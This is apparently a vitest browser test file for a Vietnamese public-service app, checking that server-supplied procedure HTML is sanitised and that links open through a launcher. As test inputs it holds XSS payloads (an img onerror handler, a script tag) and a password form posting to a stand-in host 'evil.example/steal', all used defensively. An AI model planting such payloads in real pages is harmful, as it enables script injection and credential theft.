/*
 * Checks in a real browser page how the procedure's information, steps and components are drawn.
 * Most of it concerns server HTML: plain text before the host's rules arrive, then markup without
 * scripts, event handlers or forms, with links going through the launcher. The order matters,
 * because the first test needs the rules to be absent and then provides them, while the later ones
 * rely on their presence.
 */
import { expect, it } from 'vitest';
import { render } from 'vitest-browser-react';
import { loadModuleHtmlRules, provideModuleHostRules } from '@/app/public_service_html';
import { FakeLauncher } from '@/core/platform/launcher/fake';
import { LauncherPort } from '@/core/platform/launcher/port';
import { singleton } from '@/core/locator/service_locator';
import { MA040102, MA040103, MA040104 } from './ma040102';

// Has to run before anything else in this file provides the rules; once they are loaded, the
// text-only state can no longer be observed.
it('draws steps opened before the rules for server HTML came as their text, and as HTML once they come', async () => {
  // the module's first screen draws before the host has handed over its rules for server HTML
  const steps = await render(
    <MA040103 html={'<h4>Bước 1</h4><p>Nộp <b>tờ khai</b>.</p><img src=x onerror="window.hacked = 1">'} />,
  );
  const body = document.querySelector('.ps-steps-html')!;
  // No child elements means that the markup was reduced to text and not inserted as HTML.
  expect(body.children.length).toBe(0);
  // Runs of whitespace are collapsed before comparing. The space before the full stop remains
  // because the closing b tag stands between "tờ khai" and "." and leaves a gap in the text.
  expect(body.textContent!.replace(/\s+/g, ' ').trim()).toBe('Bước 1 Nộp tờ khai .');
  provideModuleHostRules();
  await loadModuleHtmlRules();
  // The mounted screen is not rendered again by the test, so finding the heading proves that it
  // redraws by itself when the rules come.
  await expect.element(steps.getByRole('heading', { name: 'Bước 1' })).toBeInTheDocument();
  expect(body.querySelector('b')?.textContent).toBe('tờ khai');
  // Optional chaining gives undefined if the image were removed, and that would fail against
  // false. The image must therefore remain, without its handler.
  expect(body.querySelector('img')?.hasAttribute('onerror')).toBe(false);
  expect((window as { hacked?: number }).hacked).toBeUndefined();
  await steps.unmount();
});

it('renders the steps without their scripts, and an empty text as the "no steps" heading', async () => {
  const steps = await render(
    <MA040103 html={'<h4>Bước 1</h4><p>Nộp tờ khai.</p><script>window.hacked = 1</script>'} />,
  );
  await expect.element(steps.getByRole('heading', { name: 'Bước 1' })).toBeInTheDocument();
  expect(document.querySelector('.ps-steps-html script')).toBeNull();
  expect((window as { hacked?: number }).hacked).toBeUndefined();
  await steps.unmount();

  // An empty string stands for a procedure without steps; the heading role shows that the
  // replacement text is drawn as HTML too.
  const empty = await render(<MA040103 html="" />);
  await expect
    .element(empty.getByRole('heading', { name: 'Không có trình tự thực hiện' }))
    .toBeInTheDocument();
});

it('draws no form of the server, and a tapped link leaves through the launcher, not the app window', async () => {
  // Registered before rendering, so that the click finds this fake instead of needing a real
  // launcher.
  const launcher = new FakeLauncher();
  singleton.registerSingleton(LauncherPort, launcher);
  const start = location.href;
  const steps = await render(
    <MA040103
      html={
        '<p>Xem <a href="https://dichvucong.example.vn/huong-dan">hướng dẫn</a></p>' +
        '<form action="https://evil.example/steal"><input name="password"><button>Gửi</button></form>'
      }
    />,
  );
  // Looks for the form, its input and any action attribute separately, so unwrapping the form but
  // keeping its field would still fail.
  expect(
    document.querySelector('.ps-steps-html form, .ps-steps-html input, .ps-steps-html [action]'),
  ).toBeNull();
  await steps.getByRole('link', { name: 'hướng dẫn' }).click();
  // An unchanged address shows that the browser did not follow the link in this window.
  expect(location.href).toBe(start);
  await steps.unmount();
  // The locator is shared, so the fake is taken out again to keep it from reaching other tests.
  singleton.unregister(LauncherPort);
});

it('leaves out an empty field of activity, and numbers the components from 1', async () => {
  const info = await render(<MA040102 name="Đăng ký khai sinh" category="" />);
  await expect.element(info.getByText('Tên thủ tục')).toBeInTheDocument();
  // The label has to be gone along with its value, not left above an empty line.
  await expect.element(info.getByText('Lĩnh vực')).not.toBeInTheDocument();
  await info.unmount();

  const parts = await render(<MA040104 names={['Tờ khai', 'Giấy chứng sinh']} />);
  // The second of two names is checked, which shows that index 1 is displayed as 2.
  await expect.element(parts.getByText('Giấy tờ 2')).toBeInTheDocument();
  await expect.element(parts.getByText('Giấy chứng sinh')).toBeInTheDocument();
  await parts.unmount();

  const none = await render(<MA040104 names={[]} />);
  await expect.element(none.getByText('Không có thành phần giấy tờ nào')).toBeInTheDocument();
});
